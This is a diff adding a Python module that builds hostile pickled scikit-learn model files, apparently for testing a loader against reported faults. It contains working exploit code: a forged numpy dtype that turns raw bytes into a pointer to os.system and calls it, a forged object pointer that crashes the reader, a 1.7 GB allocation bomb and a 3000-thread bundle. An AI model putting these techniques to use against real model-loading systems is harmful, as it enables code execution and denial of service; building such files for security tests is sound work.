@@ -1,0 +1,98 @@
+"""Model files that attack their reader with nothing but the globals a bundle
+is made of, as the attacks that found the faults were described:
+
+- "command": a BUILD on numpy.dtype clears an object dtype's reference
+  flags; numpy.core.multiarray.scalar of that dtype and 8 raw bytes then
+  returns the object at the address the bytes give, here os.system, which
+  the file calls. The address is taken in the process that builds the file,
+  so the file acts in that process only.
+- "forged pointer": the same dtype in an array's BUILD state puts 8 raw
+  bytes into an object array as a pointer; the file sets that array as the
+  forest's estimators_, which crashes whoever iterates over it.
+- "allocation bomb": Tree(1, _reconstruct(ndarray, (count,), 'i8'), count)
+  in about 130 bytes, 1.7 GB for the count of 200,000,000.
+- "thread count": a real bundle whose forest holds n_jobs and n_estimators
+  of 3000, which start 3000 threads at prediction.
+
+Each function returns the file's bytes; `bundle` is a model file written by
+the module.
+"""
+
+import os
+import pickle
+import struct
+
+import numpy
+import numpy.core.multiarray as multiarray
+import sklearn.tree._tree
+
+KINDS = ["command", "forged pointer", "allocation bomb", "thread count"]
+
+
+class ObjectDtype:
+    """numpy.dtype('O8') built with the flags of a dtype that holds no objects."""
+
+    def __reduce__(self):
+        return numpy.dtype, ("O8", False, True), (3, "|", None, None, None, -1, -1, 0)
+
+
+class ObjectAt:
+    """The object at `address`, as numpy.core.multiarray.scalar makes it."""
+
+    def __init__(self, address):
+        self.address = address
+
+    def __call__(self):                      # pickle writes only callables as functions
+        raise AssertionError("never called here")
+
+    def __reduce__(self):
+        return multiarray.scalar, (ObjectDtype(), struct.pack("<Q", self.address))
+
+
+class Call:
+    def __init__(self, func, *args):
+        self.func, self.args = func, args
+
+    def __reduce__(self):
+        return self.func, self.args
+
+
+class ForgedObjects:
+    """An object array of one element whose pointer is 0x4141414141414141."""
+
+    def __reduce__(self):
+        return (multiarray._reconstruct, (numpy.ndarray, (0,), b"b"),
+                (1, (1,), ObjectDtype(), False, b"A" * 8))
+
+
+def command(marker):
+    return pickle.dumps(Call(ObjectAt(id(os.system)), f"touch {marker}"))
+
+
+def forged_pointer(bundle):
+    forest, raw, param = pickle.loads(bundle)
+    forest.estimators_ = ForgedObjects()
+    return pickle.dumps((forest, raw, param))
+
+
+def allocation_bomb(count=200_000_000):
+    counts = Call(multiarray._reconstruct, numpy.ndarray, (count,), "i8")
+    return pickle.dumps(Call(sklearn.tree._tree.Tree, 1, counts, count))
+
+
+def thread_count(bundle, count=3000):
+    forest, raw, param = pickle.loads(bundle)
+    forest.n_jobs = forest.n_estimators = count
+    return pickle.dumps((forest, raw, param))
+
+
+def make(kind, bundle, marker):
+    if kind == "command":
+        return command(marker)
+    if kind == "forged pointer":
+        return forged_pointer(bundle)
+    if kind == "allocation bomb":
+        return allocation_bomb()
+    if kind == "thread count":
+        return thread_count(bundle)
+    raise ValueError(kind)
